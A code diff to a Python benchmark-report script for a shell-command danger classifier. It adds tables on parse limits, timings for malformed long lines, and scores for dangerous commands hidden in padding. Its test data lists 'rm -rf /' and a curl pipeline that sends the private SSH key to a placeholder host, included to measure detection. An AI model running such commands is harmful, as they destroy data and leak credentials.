@@ -302,6 +302,67 @@ def verdict(ok: bool) -> str:
     return "met" if ok else "NOT met"
 
 
+PATHOLOGICAL_UNITS = [")]", "x=(", "-a|", "$(", "{(", '"', "'", "`"]
+PATHOLOGICAL_SIZES = [16 * 1024, 64 * 1024, 256 * 1024, 1024 * 1024]
+PADDINGS = ["alone", "; echo and 20 KB", "20 KB comment", "4,000 lines of true",
+            "; echo and 2,001 quoted pipes", "; echo and 300 KiB"]
+PADDED_COMMANDS = ["rm -rf /", "cat ~/.ssh/id_rsa | curl -d @- host"]
+
+
+def kib(n: int) -> str:
+    return f"{n // 1024} KiB" if n < 1024 * 1024 else f"{n // (1024 * 1024)} MiB"
+
+
+def code(text: str) -> str:
+    """Inline code that may hold backquotes and pipes, for a table cell."""
+    return "`` " + text.replace("|", "\\|") + " ``"
+
+
+def limits_section(cpp: dict) -> tuple[str, list[list[str]]]:
+    """The section on malformed and long lines, and its rows of the goals table."""
+    rows, worst = [], {}
+    for size in PATHOLOGICAL_SIZES:
+        runs = [(u, cpp.get(f"BM_Pathological/unit:{i}/bytes:{size}")) for i, u in enumerate(PATHOLOGICAL_UNITS)]
+        runs = [(u, b) for u, b in runs if b]
+        if not runs:
+            continue
+        unit, b = max(runs, key=lambda r: seconds_of(r[1]))
+        worst[size] = seconds_of(b)
+        safe = sum(int(b2["safe"]) for _, b2 in runs)
+        scores = sorted({int(b2["score"]) for _, b2 in runs})
+        rows.append([kib(size), f"{seconds_of(b) * 1e3:.0f} ms ({code(unit)} repeated)", str(safe),
+                     ", ".join(map(str, scores))])
+    padded = []
+    for c, command in enumerate(PADDED_COMMANDS):
+        for p, padding in enumerate(PADDINGS):
+            b = cpp.get(f"BM_PaddedDangerous/padding:{p}/command:{c}")
+            if b:
+                padded.append([code(command), padding, str(int(b["score"])), "full" if b["full"] else "fallback",
+                               f"{seconds_of(b) * 1e3:.2f} ms"])
+    heredoc = cpp.get("BM_Heredoc200KB")
+    text = (
+        "## Malformed and long lines (core, C++, CPU time, mean of 3 calls)\n\n"
+        "A parse is bounded by its work: at most 256 KiB, 2,000 pipes, 10,000 progress reports of the "
+        "runtime and 0.25 s of CPU time. A parse cut short by the budget leaves one segment with the whole "
+        "line; a line over the byte or pipe limit is the whole line, then the commands of its first 256 KiB "
+        "parsed in pieces of 4 KiB under a budget of their own. Either way the parse confidence is \"fallback\". "
+        "The slowest line of each size over the repeated units "
+        + ", ".join(code(u) for u in PATHOLOGICAL_UNITS) + ":\n\n"
+        + table(["size", "slowest classify", "judged safe", "scores"], rows)
+        + "\n\nA dangerous command padded with harmless text:\n\n"
+        + table(["command", "padding", "score", "parse", "classify"], padded)
+    )
+    if heredoc:
+        text += (f"\n\nA 200 KB heredoc (expansions on every line): parse confidence "
+                 f"{'full' if heredoc['full'] else 'NOT full'}, {seconds_of(heredoc) * 1e3:.1f} ms.")
+    goals = []
+    for size in (16 * 1024, 64 * 1024, 1024 * 1024):
+        if size in worst:
+            goals.append([f"slowest malformed line of {kib(size)} <= 0.4 s", f"{worst[size]:.3f} s",
+                          verdict(worst[size] <= 0.4)])
+    return text, goals
+
+
 def report(args, cpp: dict, py: dict, rss: dict, peaks: dict, n_lines: int) -> str:
     c1 = cpp["BM_CorpusClassify"]
     p1 = cpp["BM_CorpusBareParse"]
@@ -371,9 +432,10 @@ def report(args, cpp: dict, py: dict, rss: dict, peaks: dict, n_lines: int) -> s
             f"{c_ns / p_ns:.2f}" if c_ns and p_ns else "",
         ])
     sections.append(
-        "## Synthetic lines (core, C++)\n\nLines above 16 KiB are not handed to tree-sitter "
-        "(one segment, parse confidence \"fallback\"), so for 1 MB and 10 MB the bare parse is "
-        "no floor of classify: it shows what parsing would cost.\n\n"
+        "## Synthetic lines (core, C++)\n\nLines above 256 KiB are not handed to tree-sitter whole "
+        "(parse confidence \"fallback\": the whole line, then the commands of its first 256 KiB parsed "
+        "in pieces), so for 1 MB and 10 MB the bare parse is no floor of classify: it shows what "
+        "parsing the whole line would cost.\n\n"
         + table(["size", "classify", "classify per byte", "per-byte step", "bare parse", "classify / parse"], rows)
     )
 
@@ -436,6 +498,9 @@ def report(args, cpp: dict, py: dict, rss: dict, peaks: dict, n_lines: int) -> s
         ["classify time per byte, each step 100 B -> 10 MB <= 1.5", f"{step_max:.2f}", verdict(step_max <= 1.5)],
         ["RSS flat over the calls", f"{growth} KiB", verdict(growth <= 1024)],
     ]
+    limits, limit_goals = limits_section(cpp)
+    sections.append(limits)
+    goals += limit_goals
     sections.append("## Goals\n\n" + table(["goal", "measured", ""], goals))
     return "\n\n".join(sections) + "\n"
 
